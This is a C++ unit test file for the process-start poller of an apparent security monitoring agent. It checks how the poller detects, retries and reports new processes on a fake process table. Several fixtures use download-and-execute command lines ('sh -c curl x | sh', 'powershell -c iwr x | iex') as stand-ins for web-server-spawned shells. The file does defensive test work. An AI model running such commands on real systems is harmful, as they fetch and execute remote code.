#include <gtest/gtest.h>

#include <algorithm>
#include <set>
#include <thread>

#include "fakes/fake_platform.h"
#include "win/win.h"

namespace brevant {
namespace {

using fakes::FakeProcess;

// Drives the poller pass by pass over a fake process table. Programs get parent 4, so a lookup
// opens only the process itself.
class Poller : public ::testing::Test {
 protected:
  Poller() {
    add(100, "running.exe --before");
    fake.processes.add({.pid = fake.system.pid,
                        .parent = 4,
                        .path = "C:\\brevant.exe",
                        .command_line = "brevant run"});
  }

  void add(uint32_t pid, std::string command_line) {
    fake.processes.add({.pid = pid,
                        .parent = 4,
                        .path = "C:\\p\\" + std::to_string(pid) + ".exe",
                        .start = pid * 10ull,
                        .command_line = std::move(command_line)});
  }
  // A process without a command line yet.
  void add_blank(uint32_t pid) { add(pid, ""); }

  // One pass; the pids of what it sent.
  std::vector<uint32_t> pass(ProcessStartPoller& poller) {
    EXPECT_TRUE(poller.pass(jobs.first));
    std::vector<uint32_t> sent;
    while (auto start = jobs.second.try_recv()) sent.push_back(start->pid);
    return sent;
  }
  // The pids looked up since the last call.
  // The processes looked up since the last call, in order; a lookup reads a process's image
  // more than once (again after its command line), which counts as one.
  // A retry that reads the command line alone counts too.
  std::vector<uint32_t> looked_up() {
    std::vector<uint32_t> pids;
    for (const auto& query : fake.processes.all_queries()) {
      if (query.kind == "image" || query.kind == "command_line") pids.push_back(query.pid);
    }
    fake.processes.clear_queries();
    pids.erase(std::unique(pids.begin(), pids.end()), pids.end());
    return pids;
  }

  fakes::FakePlatform fake;
  std::pair<Sender<ProcessStart>, Receiver<ProcessStart>> jobs = make_channel<ProcessStart>();
};

using Pids = std::vector<uint32_t>;

TEST_F(Poller, ReportsNewProcessesOnlyWithEverythingKnown) {
  ProcessStartPoller poller;
  EXPECT_EQ(pass(poller), Pids{});
  add(200, "new.exe /x");
  ASSERT_TRUE(poller.pass(jobs.first));
  auto start = jobs.second.try_recv();
  ASSERT_TRUE(start);
  EXPECT_EQ(*start, (ProcessStart{"200.exe", "C:\\p\\200.exe", 2000, 200, 4, "new.exe /x", ""}));
  // Reported once; the process running at the start never, however long it runs.
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(pass(poller), Pids{});
  // One that starts and ends between two passes is never seen.
  add(300, "brief");
  fake.processes.remove(300);
  looked_up();
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(looked_up(), Pids{});
}

TEST_F(Poller, RetriesUntilTheCommandLineShowsUp) {
  ProcessStartPoller poller;
  add_blank(200);
  EXPECT_EQ(pass(poller), Pids{});
  looked_up();
  // Until it shows one, a retry reads its command line alone.
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(fake.processes.queries("image"), Pids{});
  EXPECT_EQ(looked_up(), Pids{200});
  fake.processes.update(200, [](FakeProcess& p) { p.command_line = "late --arg"; });
  looked_up();
  ASSERT_TRUE(poller.pass(jobs.first));
  EXPECT_EQ(jobs.second.try_recv()->command_line, "late --arg");
  EXPECT_EQ(looked_up(), Pids{200});
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(looked_up(), Pids{});
}

TEST_F(Poller, GivesUpAfterSevenLookups) {
  ProcessStartPoller poller;
  add_blank(200);  // never gets a command line: sent without one
  fake.processes.add({.pid = 201, .parent = 4, .path = "C:\\x.exe", .openable = false});
  for (int lookup = 1; lookup <= 6; ++lookup) EXPECT_EQ(pass(poller), Pids{}) << lookup;
  EXPECT_EQ(pass(poller), Pids{200});  // the 7th lookup; 201 is dropped without a word
  Pids order;
  for (int lookup = 1; lookup <= 7; ++lookup) order.insert(order.end(), {200, 201});
  EXPECT_EQ(looked_up(), order);
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(looked_up(), Pids{});
}

// A Linux fork runs its parent's program until it executes its own, which a loaded machine may
// put off for many passes: it is watched without costing retries, and sent once, as the
// program it runs at last, or, once its passes are out, as the program of the process that made
// it, with that program's command line.
TEST_F(Poller, WaitsForAForkToRunItsOwnProgram) {
  struct Case {
    const char* label;
    int forked_passes;  // passes before it executes its own program; -1: never
    std::string path, command_line;
    int sent_on_pass;
    bool forked;  // sent as the program of the process that made it
  };
  const Case cases[] = {
      {"executes late", 40, "/usr/bin/dash", "sh -c curl x | sh", 41, false},
      {"never executes", -1, "/srv/nginx", "nginx: worker", int(kMaxForkedPasses) + 2, true},
  };
  for (const Case& c : cases) {
    uint32_t pid = 500;
    ProcessStartPoller poller;
    fake.processes.add({.pid = pid,
                        .parent = 4,
                        .path = "/usr/bin/dash",
                        .start = 77,
                        .command_line = "sh -c curl x | sh",
                        .exec_pending_reads = 1 << 30,
                        .pending_path = "/srv/nginx",
                        .pending_command_line = "nginx: worker"});
    std::optional<ProcessStart> sent;
    int pass_number = 0;
    while (!sent && pass_number < int(kMaxForkedPasses) + 10) {
      ++pass_number;
      if (pass_number == c.forked_passes + 1) {
        fake.processes.update(pid, [](FakeProcess& p) { p.exec_pending_reads = 0; });
      }
      if (pass_number == 3) fake.processes.clear_queries();
      ASSERT_TRUE(poller.pass(jobs.first));
      sent = jobs.second.try_recv();
      // While it waits, only its status is read: no command line, no parent.
      if (pass_number >= 3 && !sent) {
        EXPECT_EQ(fake.processes.queries("command_line"), Pids{}) << c.label;
        EXPECT_EQ(fake.processes.queries("parent"), Pids{}) << c.label;
      }
    }
    ASSERT_TRUE(sent) << c.label;
    EXPECT_EQ(pass_number, c.sent_on_pass) << c.label;
    EXPECT_EQ(sent->path, c.path) << c.label;
    EXPECT_EQ(sent->command_line, c.command_line) << c.label;
    EXPECT_EQ(sent->start, 77u) << c.label;
    EXPECT_EQ(sent->forked, c.forked) << c.label;
    // Sent once.
    for (int i = 0; i < 10; ++i) EXPECT_EQ(pass(poller), Pids{}) << c.label;
    fake.processes.remove(pid);
  }
}

// Where the system records no process made (Windows), a web server's shell that starts the work
// and ends is judged by the lookups alone: looked up in the same pass as the work, or in an
// earlier one and ended since, it is passed over; one that still runs after an earlier pass's
// lookup is the work's parent.
TEST_F(Poller, WorkStartedByAShellThatWasNotJudgedYetHasTheWebServerForItsParent) {
  struct Case {
    const char* label;
    bool work_in_the_shells_pass;
    bool shell_ends;
    uint32_t parent;
  };
  const Case cases[] = {
      {"the same pass, the shell still running", true, false, 150},
      {"a later pass, the shell ended", false, true, 150},
      {"a later pass, the shell still running", false, false, 200},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    ProcessStartPoller poller(std::make_shared<ProcessLineage>());
    fake.processes.add({.pid = 150, .parent = 4, .path = "C:\\inetsrv\\w3wp.exe", .start = 1500,
                        .command_line = "w3wp.exe -ap site"});
    EXPECT_EQ(pass(poller), Pids{150});
    fake.processes.add({.pid = 200, .parent = 150, .path = "C:\\Windows\\cmd.exe",
                        .start = 2000, .command_line = "cmd /c start /b powershell"});
    auto add_work = [&] {
      fake.processes.add({.pid = 300, .parent = 200, .path = "C:\\Windows\\powershell.exe",
                          .start = 3000, .command_line = "powershell -c iwr x | iex"});
    };
    if (c.work_in_the_shells_pass) add_work();
    std::vector<ProcessStart> sent;
    for (int i = 0; i < 2 && sent.size() < 2; ++i) {
      ASSERT_TRUE(poller.pass(jobs.first));
      while (auto start = jobs.second.try_recv()) sent.push_back(std::move(*start));
      if (c.shell_ends) fake.processes.remove(200);
      if (!c.work_in_the_shells_pass && i == 0) add_work();
    }
    ASSERT_EQ(sent.size(), 2u);
    EXPECT_EQ(sent[0].pid, 200u);
    EXPECT_EQ(sent[0].parent, 150u);
    EXPECT_EQ(sent[1].pid, 300u);
    EXPECT_EQ(sent[1].parent, c.parent);
    fake.processes.remove(150);
    fake.processes.remove(200);
    fake.processes.remove(300);
  }
}

// A listed process that began anew (it executed another program, or its id went to a new
// process between two passes) is a new start, which a list of ids cannot show: the system's
// word that it began anew has it looked up afresh, with the program it runs now.
TEST_F(Poller, SendsAProcessThatBeganAnewAsANewStart) {
  ProcessStartPoller poller;
  add(200, "nginx -g daemon off;");
  EXPECT_EQ(pass(poller), Pids{200});
  // It executes the shell: the same id and start, another program.
  fake.processes.update(200, [](FakeProcess& p) {
    p.path = "/usr/bin/dash";
    p.command_line = "sh -c curl x | sh";
  });
  EXPECT_EQ(pass(poller), Pids{});
  fake.processes.restart(200);
  EXPECT_TRUE(poller.pass(jobs.first));
  auto sent = jobs.second.try_recv();
  ASSERT_TRUE(sent);
  EXPECT_EQ(sent->pid, 200u);
  EXPECT_EQ(sent->path, "/usr/bin/dash");
  EXPECT_EQ(sent->name, "dash");
  EXPECT_EQ(sent->command_line, "sh -c curl x | sh");
  EXPECT_FALSE(jobs.second.try_recv());
  EXPECT_EQ(pass(poller), Pids{});

  // With new ids in the same pass: all in ascending order, each once; one no longer listed is
  // not looked at.
  looked_up();
  add(150, "new");
  add(300, "new too");
  for (uint32_t pid : {300u, 200u, 999u}) fake.processes.restart(pid);
  EXPECT_EQ(pass(poller), (Pids{150, 200, 300}));
  EXPECT_EQ(looked_up(), (Pids{150, 200, 300}));

  // One still waiting for its command line starts its tries again with its new program.
  add_blank(400);
  for (int i = 0; i < int(kMaxRetries); ++i) EXPECT_EQ(pass(poller), Pids{});
  fake.processes.restart(400);
  for (int i = 0; i < int(kMaxRetries) + 1; ++i) EXPECT_EQ(pass(poller), Pids{}) << i;
  EXPECT_EQ(pass(poller), Pids{400});
}

TEST_F(Poller, LooksAtTheSixtyFourLowestNewIdsThenTheRetriesInOrder) {
  ProcessStartPoller poller;
  add_blank(30);
  add_blank(10);
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(looked_up(), (Pids{10, 30}));

  add(20, "b");
  add(5, "a");
  EXPECT_EQ(pass(poller), (Pids{5, 20}));
  EXPECT_EQ(looked_up(), (Pids{5, 20, 10, 30}));

  for (uint32_t pid = 1199; pid >= 1100; --pid) add(pid, "many");
  auto sent = pass(poller);
  Pids lowest;
  for (uint32_t pid = 1100; pid < 1164; ++pid) lowest.push_back(pid);
  EXPECT_EQ(sent, lowest);
  Pids order = lowest;
  order.insert(order.end(), {10, 30});
  EXPECT_EQ(looked_up(), order);
  // The 36 beyond the cap stay new: the next pass looks at them, before the retries.
  Pids rest;
  for (uint32_t pid = 1164; pid < 1200; ++pid) rest.push_back(pid);
  EXPECT_EQ(pass(poller), rest);
  order = rest;
  order.insert(order.end(), {10, 30});
  EXPECT_EQ(looked_up(), order);
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(looked_up(), (Pids{10, 30}));
}

// A crowd of starts larger than one pass takes drops none: the ids beyond the cap wait, lowest
// first, with the new ids of later passes; one that ended while it waited is not looked at. The
// last of the crowd forked and ran the shell within the same look: new and begun anew at once,
// it is still looked at, as the shell.
TEST_F(Poller, KeepsNewIdsBeyondTheCapForTheNextPasses) {
  ProcessStartPoller poller;
  for (uint32_t pid = 1000; pid < 1200; ++pid) add(pid, "crowd");
  fake.processes.update(1199, [](FakeProcess& p) {
    p.path = "/usr/bin/dash";
    p.command_line = "sh -c curl x | sh";
  });
  fake.processes.restart(1199);
  auto ids = [](uint32_t first, uint32_t end, uint32_t skipped = 0) {
    Pids pids;
    for (uint32_t pid = first; pid < end; ++pid) {
      if (pid != skipped) pids.push_back(pid);
    }
    return pids;
  };
  EXPECT_EQ(pass(poller), ids(1000, 1064));
  // A lower id that starts now goes first; 1150 ends before its turn.
  add(900, "later but lower");
  fake.processes.remove(1150);
  Pids second = {900};
  for (uint32_t pid : ids(1064, 1127)) second.push_back(pid);
  EXPECT_EQ(pass(poller), second);
  EXPECT_EQ(pass(poller), ids(1127, 1192, 1150));
  ASSERT_TRUE(poller.pass(jobs.first));
  Pids last;
  std::optional<ProcessStart> shell;
  while (auto start = jobs.second.try_recv()) {
    last.push_back(start->pid);
    if (start->pid == 1199) shell = start;
  }
  EXPECT_EQ(last, ids(1192, 1200));
  ASSERT_TRUE(shell);
  EXPECT_EQ(shell->name, "dash");
  EXPECT_EQ(shell->command_line, "sh -c curl x | sh");
  looked_up();
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(looked_up(), Pids{});
}

// A crowd of processes not set up yet (no command line, or still running their parent's
// program) holds a pass up for kWaitPerPass at most in all, not for a wait each; the shell among
// them is sent in the same pass, and the rest are looked at again in the next passes.
TEST_F(Poller, BoundsTheWaitForStartsNotReadyPerPass) {
  ProcessStartPoller poller;
  for (uint32_t pid = 1000; pid < 1040; ++pid) {
    add(pid, "late");
    fake.processes.update(pid, [](FakeProcess& p) { p.blank_command_reads = 1 << 30; });
  }
  for (uint32_t pid = 1100; pid < 1120; ++pid) {
    fake.processes.add({.pid = pid,
                        .parent = 4,
                        .path = "/usr/bin/php",
                        .command_line = "php worker.php",
                        .exec_pending_reads = 1 << 30,
                        .pending_path = "/usr/sbin/httpd"});
  }
  add(1200, "sh -c curl x | sh");
  auto before = fake.clock.monotonic_now();
  EXPECT_EQ(pass(poller), Pids{1200});
  auto waited = fake.clock.monotonic_now() - before;
  EXPECT_LE(waited, kWaitPerPass + fakes::FakeClock::kYieldStep);
  // Their parents finish setting them up: the next pass sends them all.
  for (uint32_t pid = 1000; pid < 1040; ++pid) {
    fake.processes.update(pid, [](FakeProcess& p) { p.blank_command_reads = 0; });
  }
  for (uint32_t pid = 1100; pid < 1120; ++pid) {
    fake.processes.update(pid, [](FakeProcess& p) { p.exec_pending_reads = 0; });
  }
  Pids all;
  for (uint32_t pid = 1000; pid < 1040; ++pid) all.push_back(pid);
  for (uint32_t pid = 1100; pid < 1120; ++pid) all.push_back(pid);
  Pids sent = pass(poller);
  std::sort(sent.begin(), sent.end());
  EXPECT_EQ(sent, all);
}

// A crowd of starts that are not set up yet is looked at again in turns, 64 a pass, so each
// pass costs no more than its new ids do; every one still gets its turn, and a shell started
// meanwhile is sent at the next pass.
TEST_F(Poller, RetriesACrowdNotSetUpYetInTurns) {
  ProcessStartPoller poller;
  std::set<uint32_t> crowd;
  for (uint32_t pid = 1000; pid < 1200; ++pid) {
    add_blank(pid);
    crowd.insert(pid);
  }
  for (int i = 0; i < 4; ++i) EXPECT_EQ(pass(poller), Pids{});  // 64 new ids a pass
  looked_up();
  std::set<uint32_t> turns;
  for (int i = 0; i < 4; ++i) {
    EXPECT_EQ(pass(poller), Pids{});
    EXPECT_EQ(fake.processes.queries("image"), Pids{});  // a retry reads the command line alone
    Pids looked = looked_up();
    EXPECT_LE(looked.size(), kRetriesPerPass);
    turns.insert(looked.begin(), looked.end());
  }
  EXPECT_EQ(turns, crowd);
  add(5000, "sh -c curl x | sh");
  EXPECT_EQ(pass(poller), Pids{5000});
  EXPECT_LE(looked_up().size(), kRetriesPerPass + 1);
}

TEST_F(Poller, EndedAndFailedPassesKeepTheBookkeepingRight) {
  ProcessStartPoller poller;
  add_blank(200);
  add_blank(300);
  pass(poller);
  // 300 ends while pending: it is not looked at again; its id coming back is a new process.
  fake.processes.remove(300);
  looked_up();
  pass(poller);
  EXPECT_EQ(looked_up(), Pids{200});
  // A failed enumeration skips the pass and changes nothing.
  fake.processes.fail_list = true;
  pass(poller);
  EXPECT_EQ(looked_up(), Pids{});
  fake.processes.fail_list = false;
  add(300, "again");
  EXPECT_EQ(pass(poller), Pids{300});
  // 200 was looked up in passes 1, 2 and now 3; four more tries and it is sent.
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(pass(poller), Pids{200});
}

TEST_F(Poller, FirstEnumerationFailedMakesEveryProcessNewButNeverTheAgentItself) {
  fake.system.pid = 1010;
  for (uint32_t pid = 1000; pid < 1100; ++pid) add(pid, "p");
  fake.processes.fail_list = true;
  ProcessStartPoller poller;
  fake.processes.fail_list = false;
  auto sent = pass(poller);
  // The 64 lowest: 100 and 1000 to 1062, less the agent's own 1010.
  EXPECT_EQ(sent.size(), 63u);
  EXPECT_EQ(sent.front(), 100u);
  EXPECT_EQ(sent.back(), 1062u);
  EXPECT_EQ(std::count(sent.begin(), sent.end(), 1010u), 0);
  auto looked = looked_up();
  EXPECT_EQ(std::count(looked.begin(), looked.end(), 1010u), 0);
}

// While the system says cheaply that nothing started, a pass reads no list, but a start that
// waits for another look is still looked at in every pass.
TEST_F(Poller, TakesTheSystemsWordThatNothingStartedButStillRetriesWhatWaits) {
  ProcessStartPoller poller;
  add_blank(200);
  EXPECT_EQ(pass(poller), Pids{});  // looked at: no command line yet
  looked_up();
  fake.processes.claim_unchanged = true;
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(looked_up(), Pids{200});
  fake.processes.update(200, [](FakeProcess& p) { p.command_line = "late"; });
  EXPECT_EQ(pass(poller), Pids{200});
  looked_up();
  // Nothing waits now: the word is taken, and a start the system did not tell of waits for it.
  add(300, "unseen");
  EXPECT_EQ(pass(poller), Pids{});
  EXPECT_EQ(looked_up(), Pids{});
  fake.processes.claim_unchanged = false;
  EXPECT_EQ(pass(poller), Pids{300});
}

// Between passes the poller waits for the system's word that a program started, or for the
// period: a storm of programs started (each wait ends at once) still gets passes at most every
// kMinPassGap.
TEST_F(Poller, PassesComeNoOftenerThanTheGapHoweverOftenTheSystemWakesIt) {
  for (bool storm : {true, false}) {
    SCOPED_TRACE(storm ? "storm" : "quiet");
    fake.processes.starts_wake_at_once = storm;
    fake.processes.waits = 0;
    ProcessStartPoller poller;
    std::atomic<bool> stop{false};
    auto from = fake.clock.monotonic_now();
    std::thread thread([&] { poller.run(jobs.first, stop); });
    while (fake.processes.waits < 50) std::this_thread::yield();
    stop = true;
    thread.join();
    auto elapsed = fake.clock.monotonic_now() - from;
    EXPECT_GE(elapsed, (fake.processes.waits - 1) * (storm ? kMinPassGap : kPollPeriod));
  }
}

TEST_F(Poller, EndsWhenNoResponderIsLeft) {
  ProcessStartPoller poller;
  jobs.second = make_channel<ProcessStart>().second;  // the only receiver is gone
  EXPECT_TRUE(poller.pass(jobs.first));               // nothing to send yet
  add(200, "x");
  EXPECT_FALSE(poller.pass(jobs.first));
  // The thread body returns on the same condition, whatever the stop flag says.
  add(201, "y");
  std::atomic<bool> never{false};
  poller.run(jobs.first, never);
  std::atomic<bool> stop{true};
  ProcessStartPoller().run(jobs.first, stop);
}

}  // namespace
}  // namespace brevant
